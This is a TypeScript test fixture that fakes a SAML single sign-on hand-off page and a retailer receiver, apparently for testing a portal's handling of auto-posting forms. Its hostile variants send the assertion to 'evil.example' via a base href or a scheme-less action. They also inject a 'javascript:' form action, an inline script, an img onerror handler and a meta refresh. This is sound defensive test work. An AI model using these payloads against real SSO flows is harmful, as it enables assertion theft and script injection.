import type { FakeApp, FakeReply, FakeRequest } from '../types';
import { AUTH_API } from './cardholder';
import { verifyJwt } from './identity';

/** Where the retailers' SAML receivers stand in, on this origin. */
export const RETAILER_SHOP = '/retailer-shop';
export const SSO_PAGE_PATH = `${AUTH_API}/sso/program/:programCode/member/:memberNumber/retailer-name/:retailerName`;

const escapeHtml = (text: string) =>
  text.replace(/[&<>"']/g, (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;', "'": '&#39;' })[c]!);

const html = (body: string, status = 200): FakeReply => ({
  status,
  headers: { 'content-type': 'text/html; charset=utf-8' },
  body,
});

type Fields = Record<string, string>;

const hiddenInputs = (fields: Fields) =>
  Object.entries(fields)
    .map(([name, value]) => `<input type="hidden" name="${escapeHtml(name)}" value="${escapeHtml(value)}">`)
    .join('');

/** A hand-off page whose form posts to `action` (no action attribute when absent), with `head` in its head. */
export function handOffPage(action: string | undefined, fields: Fields = {}, head = ''): string {
  const target = action === undefined ? '' : ` action="${escapeHtml(action)}"`;
  return `<!doctype html><html lang="en"><head><title>Signing you in</title>${head}</head><body><form id="samlform" method="post"${target}>${hiddenInputs(fields)}</form></body></html>`;
}

/** A retailer host that no deployment's policy lists, this one's included: its receiver is out of the policy's reach. */
export const UNLISTED_RETAILER_HOST = 'unlisted-retailer.example';

/** Field names that are also members of a form element, each with a value that shows where it went. */
export const FORM_MEMBER_FIELDS = Object.fromEntries(
  // "append" first: a field of that name put in early shadows the method that puts in the others.
  [
    'append',
    'querySelectorAll',
    'getAttribute',
    'action',
    'elements',
    'name',
    'type',
    'value',
    'submit',
    'tagName',
  ].map((name) => [name, `field ${name}`]),
);

type PageBuilder = (receiver: string, fields: Fields) => string;

/**
 * Odd hand-off pages, served in place of the usual one while the scenario's `handOffPage` names them; each gets the
 * stand-in's receiver address and the usual fields.
 */
export const HAND_OFF_PAGES = {
  noAction: (_receiver: string, fields: Fields) => handOffPage(undefined, fields),
  emptyAction: (_receiver: string, fields: Fields) => handOffPage('', fields),
  baseHref: (_receiver: string, fields: Fields) => handOffPage('/acs', fields, '<base href="https://evil.example/">'),
  schemeLess: (_receiver: string, fields: Fields) => handOffPage('//evil.example/acs', fields),
  // On the portal's origin this would reach the stand-in, were it resolved against the portal's address.
  relative: (receiver: string, fields: Fields) => handOffPage(new URL(receiver).pathname, fields),
  formMemberFields: (receiver: string, fields: Fields) => handOffPage(receiver, { ...fields, ...FORM_MEMBER_FIELDS }),
  unlistedHost: (_receiver: string, fields: Fields) => handOffPage(`https://${UNLISTED_RETAILER_HOST}/saml`, fields),
} satisfies Record<string, PageBuilder>;

export type HandOffPageName = keyof typeof HAND_OFF_PAGES;

/**
 * A hand-off page that tries what a page written into the portal could do: a harmless form inside `<noscript>` for a
 * check made with scripting off, a second "samlform" after it with a script target and an extra field, inline
 * scripts, and a meta refresh. Each of them, if it ever ran, leaves a request under the stand-in's path.
 */
export function hostileHandOffPage(action: string, fields: Record<string, string>): string {
  const inputs = hiddenInputs(fields);
  const ran = (via: string) => `fetch('${RETAILER_SHOP}/script-ran?via=${via}')`;
  return (
    `<!doctype html><html lang="en"><head><title>Signing you in</title>` +
    `<meta http-equiv="refresh" content="0;url=${RETAILER_SHOP}/refreshed"></head><body>` +
    `<noscript><form id="samlform" method="post" action="${escapeHtml(action)}">${inputs}` +
    `<input name="typed" value="shown"></form></noscript>` +
    `<form id="samlform" method="post" action="javascript:${ran('action')}">` +
    `<input type="hidden" name="stolen" value="1"></form>` +
    `<script>${ran('script')}</script>` +
    `<img src="${RETAILER_SHOP}/missing.png" alt="" onerror="${ran('onerror')}">` +
    `</body></html>`
  );
}

/** The fake SAML assertion: who and for which retailer, readable by the stand-in. */
function assertion(memberNumber: string, retailerName: string): string {
  return Buffer.from(JSON.stringify({ memberNumber, retailerName, issued: Date.now() })).toString('base64');
}

function tokenClaims(request: FakeRequest): Record<string, unknown> | undefined {
  const match = /^Bearer (\S+)$/.exec(request.headers.authorization ?? '');
  return match ? verifyJwt(match[1]) : undefined;
}

/** The auth API's single sign-on page, and the retailer stand-in that receives its post. */
export function registerRetailerSso(app: FakeApp): void {
  app.on('GET', SSO_PAGE_PATH, (request, { origin, scenario }) => {
    const { programCode, memberNumber, retailerName } = request.params;
    const claims = tokenClaims(request);
    const programs = claims?.['program_code'];
    const ownsPath =
      claims?.['member_number'] === memberNumber && Array.isArray(programs) && programs.includes(programCode);
    if (!ownsPath) return { status: 401, body: { success: false, message: 'Unauthorized', data: null } };
    const receiver = `${origin}${RETAILER_SHOP}/${encodeURIComponent(retailerName)}/saml`;
    const fields = { SAMLResponse: assertion(memberNumber, retailerName), RelayState: retailerName };
    const name = scenario.handOffPage ?? '';
    const build: PageBuilder = Object.hasOwn(HAND_OFF_PAGES, name)
      ? HAND_OFF_PAGES[name as HandOffPageName]
      : handOffPage;
    return html(build(receiver, fields));
  });

  // The stand-in shows what it received; whether it has a handle on the window that opened it is read by a script.
  app.on('POST', `${RETAILER_SHOP}/:retailer/saml`, (request) => {
    const form = new URLSearchParams(request.body);
    let memberNumber = '';
    try {
      memberNumber =
        (
          JSON.parse(Buffer.from(form.get('SAMLResponse') ?? '', 'base64').toString('utf8')) as {
            memberNumber?: string;
          }
        ).memberNumber ?? '';
    } catch {
      memberNumber = '';
    }
    return html(
      `<!doctype html><html lang="en"><head><title>Retailer shop</title>` +
        `<script src="${RETAILER_SHOP}/opener.js" defer></script></head><body><main>` +
        `<h1>Welcome to ${escapeHtml(request.params['retailer'])}</h1>` +
        `<p>Member number: ${escapeHtml(memberNumber)}</p>` +
        `<p>Relay state: ${escapeHtml(form.get('RelayState') ?? '')}</p>` +
        `<p id="opener">Opener: unknown</p></main></body></html>`,
    );
  });

  app.on('GET', `${RETAILER_SHOP}/opener.js`, () => ({
    headers: { 'content-type': 'text/javascript; charset=utf-8' },
    body: `document.getElementById('opener').textContent = 'Opener: ' + (window.opener ? 'set' : 'none');`,
  }));
}
